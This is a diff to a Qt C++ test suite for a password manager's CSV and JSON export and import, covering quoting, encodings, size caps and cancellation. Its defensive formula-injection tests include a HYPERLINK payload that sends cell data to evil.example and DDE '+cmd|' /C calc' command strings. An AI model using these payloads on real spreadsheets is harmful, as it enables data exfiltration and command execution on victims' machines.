@@ -9,7 +9,12 @@
 #include "settings/neighbours.h"
 #include "support/awaittask.h"
 
+#include <QBuffer>
+#include <QCoreApplication>
+#include <QFile>
 #include <QJsonDocument>
+#include <QTemporaryDir>
+#include <QThread>
 #include <QSignalSpy>
 #include <QTest>
 
@@ -67,6 +72,13 @@ private slots:
     void openPageFollowsTheStore();
     void csvExportKeepsFormulasInert_data();
     void csvExportKeepsFormulasInert();
+    void apostropheUndoneOnlyForOwnExport_data();
+    void apostropheUndoneOnlyForOwnExport();
+    void streamedFileEncodings_data();
+    void streamedFileEncodings();
+    void streamedFileCaps_data();
+    void streamedFileCaps();
+    void importFileShowsProgressAndCancels();
     void importedFileEncodings_data();
     void importedFileEncodings();
     void copiedPasswordLeavesTheClipboard_data();
@@ -271,15 +283,16 @@ void DataTransferServiceTest::exportFormats()
 {
     const QJsonObject map = QJsonDocument::fromJson(R"({"z.example":{"username":"z","password":"a,b"},"a.example":{"username":"a"}})")
                                 .object();
-    QCOMPARE(PF::exportCsv(map), QStringLiteral("name,url,username,password,note\r\n"
-                                                "a.example,https://a.example,a,,\r\n"
-                                                "z.example,https://z.example,z,\"a,b\",\r\n"));
+    // Every cell quoted: a semicolon or tab inside never splits it, whichever separator is read.
+    QCOMPARE(PF::exportCsv(map), QStringLiteral("\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"
+                                                "\"a.example\",\"https://a.example\",\"a\",\"\",\"\"\r\n"
+                                                "\"z.example\",\"https://z.example\",\"z\",\"a,b\",\"\"\r\n"));
     const QString json = PF::exportJson(QJsonObject{{u"h"_s, QJsonObject{{u"password"_s, u"p"_s}}}},
                                         QDateTime(QDate(2025, 3, 4), QTime(9, 5, 7, 123)));
     QCOMPARE(json, QStringLiteral("{\n  \"format\": \"corvane_passwords\",\n  \"version\": 1,\n"
                                   "  \"exportedAt\": \"2025-03-04T09:05:07.123\",\n"
                                   "  \"credentials\": {\n    \"h\": {\n      \"password\": \"p\"\n    }\n  }\n}"));
-    QCOMPARE(PF::exportCsv({}), QStringLiteral("name,url,username,password,note\r\n"));
+    QCOMPARE(PF::exportCsv({}), QStringLiteral("\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"));
 }
 
 void DataTransferServiceTest::importRacingAPageSaveKeepsBoth()
@@ -392,13 +405,19 @@ void DataTransferServiceTest::csvExportKeepsFormulasInert_data()
     QTest::addColumn<QString>("cell");
     QTest::addRow("a link formula") << u"=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"_s
                                     << u"\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\""_s;
-    QTest::addRow("a command through plus") << u"+cmd|' /C calc'!A0"_s << u"'+cmd|' /C calc'!A0"_s;
-    QTest::addRow("minus") << u"-2+3"_s << u"'-2+3"_s;
+    QTest::addRow("a command through plus") << u"+cmd|' /C calc'!A0"_s << u"\"'+cmd|' /C calc'!A0\""_s;
+    QTest::addRow("minus") << u"-2+3"_s << u"\"'-2+3\""_s;
     QTest::addRow("at") << u"@SUM(1,2)"_s << u"\"'@SUM(1,2)\""_s;
-    QTest::addRow("a leading tab") << u"\t=1"_s << u"'\t=1"_s;
+    QTest::addRow("a leading tab") << u"\t=1"_s << u"\"'\t=1\""_s;
     QTest::addRow("a leading carriage return") << u"\r=1"_s << u"\"'\r=1\""_s;
-    QTest::addRow("a leading quote of its own") << u"'=1"_s << u"''=1"_s;
-    QTest::addRow("plain text") << u"pa=ss+1"_s << u"pa=ss+1"_s;
+    QTest::addRow("a leading quote of its own") << u"'=1"_s << u"\"''=1\""_s;
+    QTest::addRow("a space first") << u" =1+1"_s << u"\"' =1+1\""_s;
+    QTest::addRow("a semicolon first") << u";=cmd|' /C calc'!A0"_s << u"\"';=cmd|' /C calc'!A0\""_s;
+    QTest::addRow("a separator and a space first") << u"|, @x"_s << u"\"'|, @x\""_s;
+    QTest::addRow("a formula after a separator stays inside its cell") << u"ann;=cmd|' /C calc'!A0"_s
+                                                                       << u"\"ann;=cmd|' /C calc'!A0\""_s;
+    QTest::addRow("a formula after a tab stays inside its cell") << u"ann\t=1"_s << u"\"ann\t=1\""_s;
+    QTest::addRow("plain text") << u"pa=ss+1"_s << u"\"pa=ss+1\""_s;
 }
 
 void DataTransferServiceTest::csvExportKeepsFormulasInert()
@@ -409,7 +428,18 @@ void DataTransferServiceTest::csvExportKeepsFormulasInert()
     awaitTask(s.service.saveCredential(u"=cmd.example"_s, u"@ann"_s, password));
     const QString csv = awaitTask(s.service.exportPasswordsCsv());
     // Every cell that would start a formula is written after a quote: the host and the user too.
-    QCOMPARE(csv, u"name,url,username,password,note\r\n'=cmd.example,https://=cmd.example,'@ann,%1,\r\n"_s.arg(cell));
+    QCOMPARE(csv, u"\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"
+                  "\"'=cmd.example\",\"https://=cmd.example\",\"'@ann\",%1,\"\"\r\n"_s.arg(cell));
+    // Read by a spreadsheet that takes a semicolon or a tab as the separator (the two swapped, so
+    // the comma reader splits where it would), no cell starts a formula either.
+    for (const QChar separator : {QChar(u';'), QChar(u'\t')}) {
+        QString swapped = csv;
+        for (QChar &c : swapped)
+            c = c == separator ? QChar(u',') : c == u',' ? separator : c;
+        for (const QStringList &row : PF::parseCsv(swapped))
+            for (const QString &field : row)
+                QVERIFY2(field.startsWith(u'\'') || !PF::startsLikeFormula(field), qPrintable(field));
+    }
     // What our own export wrote reads back as it was saved.
     awaitTask(s.service.deleteAllCredentials());
     const auto summary = awaitTask(s.service.importPasswords(csv));
@@ -417,6 +447,155 @@ void DataTransferServiceTest::csvExportKeepsFormulasInert()
     const QJsonObject entry = s.stored().value(u"=cmd.example"_s).toObject();
     QCOMPARE(entry.value(u"username"_s).toString(), u"@ann"_s);
     QCOMPARE(entry.value(u"password"_s).toString(), password);
+}
+
+void DataTransferServiceTest::apostropheUndoneOnlyForOwnExport_data()
+{
+    QTest::addColumn<QString>("file");
+    QTest::addColumn<QString>("password");
+    QTest::addRow("another program's file") << u"url,username,password\r\na.example,ann,'-Start99\r\n"_s << u"'-Start99"_s;
+    QTest::addRow("another program's file, doubled") << u"url,username,password\r\na.example,ann,''=x\r\n"_s << u"''=x"_s;
+    QTest::addRow("our export, quoted header") << u"\"name\",\"url\",\"username\",\"password\",\"note\"\r\n"
+                                                  "\"a.example\",\"https://a.example\",\"ann\",\"'-Start99\",\"\"\r\n"_s
+                                               << u"-Start99"_s;
+    QTest::addRow("our older export, bare header") << u"name,url,username,password,note\r\na.example,https://a.example,ann,'-Start99,\r\n"_s
+                                                   << u"-Start99"_s;
+    QTest::addRow("our export, an apostrophe of the value's own") << u"name,url,username,password,note\r\na.example,https://a.example,ann,'tis,\r\n"_s
+                                                                  << u"'tis"_s;
+}
+
+void DataTransferServiceTest::apostropheUndoneOnlyForOwnExport()
+{
+    QFETCH(QString, file);
+    QFETCH(QString, password);
+    Store s;
+    const auto summary = awaitTask(s.service.importPasswords(file));
+    QCOMPARE(summary.added, 1);
+    QCOMPARE(s.stored().value(u"a.example"_s).toObject().value(u"password"_s).toString(), password);
+}
+
+void DataTransferServiceTest::streamedFileEncodings_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    const QString text = u"url,username,password\r\nhttps://a.example,j\u00fcrgen,\u20acuro\u00df\r\n"_s;
+    const auto utf16 = [&text](QSysInfo::Endian order, bool mark) {
+        QByteArray out;
+        if (mark)
+            out += order == QSysInfo::LittleEndian ? QByteArray("\xff\xfe") : QByteArray("\xfe\xff");
+        for (const QChar c : text) {
+            const char lo = char(c.unicode() & 0xff);
+            const char hi = char(c.unicode() >> 8);
+            out += order == QSysInfo::LittleEndian ? QByteArray{&lo, 1} + QByteArray{&hi, 1} : QByteArray{&hi, 1} + QByteArray{&lo, 1};
+        }
+        return out;
+    };
+    QTest::addRow("UTF-8") << text.toUtf8();
+    QTest::addRow("UTF-8 with its mark") << QByteArray("\xef\xbb\xbf") + text.toUtf8();
+    QTest::addRow("UTF-16 LE with its mark") << utf16(QSysInfo::LittleEndian, true);
+    QTest::addRow("UTF-16 BE with its mark") << utf16(QSysInfo::BigEndian, true);
+    QTest::addRow("UTF-16 LE without") << utf16(QSysInfo::LittleEndian, false);
+    QTest::addRow("UTF-16 BE without") << utf16(QSysInfo::BigEndian, false);
+    QTest::addRow("Windows-1252") << QByteArray("url,username,password\r\nhttps://a.example,j\xfcrgen,\x80uro\xdf\r\n");
+    // A byte that is no UTF-8 far past the first piece read still makes the file Windows-1252.
+    QTest::addRow("Windows-1252 after a long start")
+        << QByteArray("url,username,password\r\n") + QByteArray(300 * 1024, '\n')
+               + QByteArray("https://a.example,j\xfcrgen,\x80uro\xdf\r\n");
+}
+
+void DataTransferServiceTest::streamedFileEncodings()
+{
+    QFETCH(QByteArray, bytes);
+    Store s;
+    QTemporaryDir dir;
+    QFile file(dir.filePath(u"logins.csv"_s));
+    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size());
+    file.close();
+    const auto summary = awaitTask(s.service.importPasswordFile(file.fileName(), {}));
+    QCOMPARE(summary.added, 1);
+    const QJsonObject entry = s.stored().value(u"a.example"_s).toObject();
+    QCOMPARE(entry.value(u"username"_s).toString(), u"j\u00fcrgen"_s);
+    QCOMPARE(entry.value(u"password"_s).toString(), u"\u20acuro\u00df"_s);
+}
+
+void DataTransferServiceTest::streamedFileCaps_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QString>("error"); // empty: read
+    QTest::addColumn<int>("records");
+    const QByteArray header("url,username,password\n");
+    QByteArray rows = header;
+    for (int i = 0; i < 9; ++i)
+        rows += "h" + QByteArray::number(i) + ".example,u,p\n";
+    QTest::addRow("rows up to the cap") << rows << QString() << 9;
+    QTest::addRow("a row past it") << rows + "h9.example,u,p\n" << u"The file has more than 10 rows"_s << 0;
+    QTest::addRow("blank rows do not count") << rows + QByteArray(100000, '\n') + QByteArray(" , , \r\n").repeated(1000) << QString() << 9;
+    QTest::addRow("fields up to the cap") << header + QByteArray(9, ',') + "x\n" << QString() << 1;
+    QTest::addRow("one field more") << header + QByteArray(10, ',') + "x\n" << u"A row has more than 10 fields"_s << 0;
+    QTest::addRow("a long quoted field") << header + "a.example,u,\"" + QByteArray(200, 'x') + "\"\n"
+                                         << u"A row is longer than 100 characters"_s << 0;
+    QTest::addRow("an open quote to the end") << header + "a.example,u,\"" + QByteArray(100000, '\n')
+                                              << u"A row is longer than 100 characters"_s << 0;
+    QTest::addRow("logins past what is kept") << header + "a.example,u," + QByteArray(80, 'p') + "\nb.example,u," + QByteArray(80, 'p') + "\n"
+                                              << u"The logins of the file are longer than 150 characters together"_s << 0;
+    QTest::addRow("a header without passwords stops at once") << QByteArray("url,username\n") + QByteArray(1000, 'x')
+                                                              << u"No password column found"_s << 0;
+}
+
+void DataTransferServiceTest::streamedFileCaps()
+{
+    QFETCH(QByteArray, bytes);
+    QFETCH(QString, error);
+    QFETCH(int, records);
+    PF::CsvLimits limits;
+    limits.maxRows = 10;
+    limits.maxFields = 10;
+    limits.maxRowChars = 100;
+    limits.maxKeptChars = 150;
+    QBuffer buffer(&bytes);
+    QVERIFY(buffer.open(QIODevice::ReadOnly));
+    const PF::Parsed parsed = PF::readPasswordFile(buffer, {}, limits);
+    QCOMPARE(parsed.ok() ? QString() : parsed.error().message, error);
+    if (parsed.ok())
+        QCOMPARE(parsed.value().size(), records);
+}
+
+void DataTransferServiceTest::importFileShowsProgressAndCancels()
+{
+    Store s;
+    QTemporaryDir dir;
+    QFile file(dir.filePath(u"logins.csv"_s));
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    QByteArray bytes("url,username,password\n");
+    for (int i = 0; bytes.size() < 3 * 1024 * 1024; ++i)
+        bytes += "https://h" + QByteArray::number(i % 5000) + ".example,user,pass\n";
+    QVERIFY(file.write(bytes) == bytes.size());
+    file.close();
+
+    // Progress rises to the end on the UI thread, and the whole file is read.
+    QList<double> seen;
+    bool onUiThread = true;
+    settings::PasswordImportControl control;
+    control.progress = [&](double fraction) {
+        onUiThread = onUiThread && QThread::currentThread() == qApp->thread();
+        seen.append(fraction);
+    };
+    const auto summary = awaitTask(s.service.importPasswordFile(file.fileName(), control));
+    QCOMPARE(summary.added, 5000);
+    QVERIFY(!summary.cancelled);
+    QTRY_VERIFY(!seen.isEmpty() && seen.last() == 1.0);
+    QVERIFY(onUiThread);
+    QVERIFY(seen.size() > 2);
+    QVERIFY(std::is_sorted(seen.begin(), seen.end()));
+
+    // Given up at its first progress: nothing is stored.
+    awaitTask(s.service.deleteAllCredentials());
+    settings::PasswordImportControl cancelling;
+    cancelling.cancelled = std::make_shared<std::atomic_bool>(false);
+    cancelling.progress = [flag = cancelling.cancelled](double) { flag->store(true); };
+    const auto given = awaitTask(s.service.importPasswordFile(file.fileName(), cancelling));
+    QVERIFY(given.cancelled);
+    QCOMPARE(given.added, 0);
+    QVERIFY(s.stored().isEmpty());
 }
 
 void DataTransferServiceTest::importedFileEncodings_data()
